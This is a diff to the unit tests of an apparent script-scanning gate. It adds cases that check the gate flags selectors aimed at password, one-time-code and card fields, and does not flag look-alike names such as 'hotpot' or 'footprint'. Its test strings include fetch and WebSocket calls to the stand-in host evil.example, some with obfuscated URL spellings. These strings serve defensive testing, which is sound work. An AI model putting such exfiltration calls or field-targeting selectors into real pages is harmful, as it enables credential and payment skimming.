@@ -447,10 +447,15 @@ TEST_F(Gate, SpellingVariantsAreCaughtAndLookAlikesPass) {
       {"fetch('ht\\ntps://evil.example/c')", "(evil.example: "},
       {"new WebSocket('WSS://evil.example/s')", "(evil.example: "},
       {"fetch('https:\\/\\/api.shop.example\\/c')", ""},
-      // Label words match words, not pieces of longer names.
+      // The short label word otp matches a word of a name, not a piece of an
+      // ordinary word; the long label words still match inside compounds.
       {"document.querySelector('[name=hotpot]')", ""},
       {"document.getElementById('shotput-results')", ""},
+      {"document.querySelector('[id=footprint]')", ""},
+      {"document.getElementById('otpCode')", "targets a password or payment field"},
+      {"document.getElementById('confirmpassword')", "targets a password or payment field"},
       {"document.querySelector('[name=user_otp]')", "targets a password or payment field"},
+      {"document.querySelector('[name=loginOtp]')", "targets a password or payment field"},
       {"document.getElementById('newPassword')", "targets a password or payment field"},
       {"document.querySelector('[id=creditCardNumber]')", "targets a password or payment field"},
   };
